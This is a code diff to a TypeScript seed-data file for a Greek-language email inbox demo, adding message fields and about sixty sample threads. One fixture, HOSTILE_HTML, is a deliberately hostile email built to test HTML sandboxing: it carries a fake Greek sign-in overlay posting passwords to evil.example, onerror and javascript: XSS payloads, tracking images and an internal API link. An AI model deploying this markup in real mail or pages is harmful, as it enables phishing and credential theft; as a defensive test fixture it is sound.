@@ -14,7 +14,26 @@ export interface DemoEmailThread {
   aiUrgency: string | null;
   aiIntent: string | null;
   aiSentiment: string | null;
-  messages: Array<{ id: string; subject: string; fromName: string; fromEmail: string; hasAttachments: boolean; snippet: string }>;
+  messages: DemoEmailMessage[];
+  pinned?: boolean;
+  pinnedAt?: string | null;
+  flagged?: boolean;
+}
+
+export interface DemoEmailMessage {
+  id: string;
+  subject: string;
+  fromName: string;
+  fromEmail: string;
+  hasAttachments: boolean;
+  snippet: string;
+  direction?: 'INBOUND' | 'OUTBOUND';
+  to?: Array<{ name: string; address: string }>;
+  cc?: Array<{ name: string; address: string }>;
+  htmlBody?: string;
+  textBody?: string;
+  receivedAt?: string;
+  isRead?: boolean;
 }
 
 const mailbox = { emailAddress: 'sales@demo.gr' };
@@ -60,4 +79,81 @@ function seedThreads(): DemoEmailThread[] {
   ];
 }
 
-export const emailThreadState = defineState(() => ({ threads: seedThreads() }));
+// A mail that tries every way out of its frame: styles for the app, a fake sign-in box over it,
+// script, a script link, a tracking pixel and background, and a link into the API.
+const HOSTILE_HTML = [
+  '<style>body, nav, aside { display: none !important; } .fixed { position: fixed; }</style>',
+  '<div class="fixed inset-0 z-50" style="position:fixed;inset:0;background:#fff;z-index:9999">',
+  '<p>Ο λογαριασμός σας θα κλειδωθεί. Συνδεθείτε ξανά:</p>',
+  '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button type="submit">Σύνδεση</button></form>',
+  '</div>',
+  '<style>a { color: red; }</style>',
+  '<img src=x onerror="window.__xss = 1; alert(1)">',
+  '<a href="javascript:window.__xss=2">Επιβεβαίωση</a>',
+  '<img src="https://evil.example/p.gif" alt="">',
+  '<div style="background:url(https://evil.example/bg.png)">Φόντο</div>',
+  '<p><a href="https://example.gr/help">Βοήθεια</a> · <a href="/api/email-inbox/accounts">Λογαριασμοί</a></p>',
+].join('');
+
+/** Threads of the inbox page: inbound and sent, over every folder and both mailboxes. */
+function seedInboxThreads(): DemoEmailThread[] {
+  const base = Date.UTC(2026, 11, 26, 9, 0);
+  const at = (hoursBack: number) => new Date(base - hoursBack * 3_600_000).toISOString();
+  const inbound = (id: string, fromName: string, fromEmail: string, subject: string, body: string, hoursBack: number, extra: Partial<DemoEmailMessage> = {}): DemoEmailMessage => ({
+    id,
+    subject,
+    fromName,
+    fromEmail,
+    hasAttachments: false,
+    snippet: body.replace(/<[^>]+>/g, ' ').replace(/\s+/g, ' ').trim().slice(0, 120),
+    direction: 'INBOUND',
+    to: [{ name: 'Πωλήσεις', address: 'sales@demo.gr' }],
+    htmlBody: body,
+    receivedAt: at(hoursBack),
+    isRead: true,
+    ...extra,
+  });
+  const thread = (id: string, subject: string, hoursBack: number, messages: DemoEmailMessage[], over: Partial<DemoEmailThread> = {}): DemoEmailThread => ({
+    id,
+    organizationId: 'org_demo',
+    customerId: null,
+    leadId: null,
+    subject,
+    status: 'OPEN',
+    lastMessageAt: at(hoursBack),
+    emailAccount: mailbox,
+    aiSummary: null,
+    aiUrgency: null,
+    aiIntent: null,
+    aiSentiment: null,
+    messages,
+    ...over,
+  });
+  const list: DemoEmailThread[] = [
+    thread('th_hostile', 'Επείγον: επιβεβαίωση λογαριασμού', 1, [
+      inbound('m_hostile', 'Υποστήριξη', 'support@evil.example', 'Επείγον: επιβεβαίωση λογαριασμού', HOSTILE_HTML, 1, { isRead: false }),
+    ]),
+    thread('th_signed', 'Παραγγελία υλικών', 2, [
+      inbound('m_signed', 'Νίκος Κτίριο', 'nikos@ktirio.gr', 'Παραγγελία υλικών', '<p>Καλημέρα, επισυνάπτω την παραγγελία.</p><p><img src="cid:signature-logo" alt="logo"></p>', 2),
+    ]),
+  ];
+  const senders = [
+    ['Ελένη Σταύρου', 'eleni@stavrou.gr'],
+    ['Γιώργος Παππάς', 'g.pappas@gmail.com'],
+    ['Λογιστήριο Αθηνών', 'info@logistiko.gr'],
+    ['Άννα Ρήγα', 'anna@ktirio.gr'],
+  ];
+  for (let i = 0; i < 58; i++) {
+    const [name, address] = senders[i % senders.length];
+    const status: DemoEmailThread['status'] = i % 10 === 8 ? 'ARCHIVED' : i % 10 === 9 ? 'SPAM' : 'OPEN';
+    const subject = i % 3 === 0 ? `Ερώτηση για παραγγελία ${100 + i}` : `Προσφορά ${100 + i}`;
+    const sent = i % 7 === 6;
+    const message: DemoEmailMessage = sent
+      ? { id: `m_in_${i}`, subject, fromName: 'Πωλήσεις', fromEmail: 'sales@demo.gr', hasAttachments: false, snippet: 'Σας στέλνουμε την προσφορά.', direction: 'OUTBOUND', to: [{ name, address }], htmlBody: '<p>Σας στέλνουμε την προσφορά.</p>', receivedAt: at(3 + i * 5), isRead: true }
+      : inbound(`m_in_${i}`, name, address, subject, `<p>Καλησπέρα, σχετικά με ${subject.toLowerCase()}.</p>`, 3 + i * 5, { isRead: i % 4 !== 0 });
+    list.push(thread(`th_in_${i}`, subject, 3 + i * 5, [message], { status, emailAccount: i % 5 === 4 ? { emailAddress: 'manager@demo.gr' } : mailbox }));
+  }
+  return list;
+}
+
+export const emailThreadState = defineState(() => ({ threads: [...seedThreads(), ...seedInboxThreads()] }));
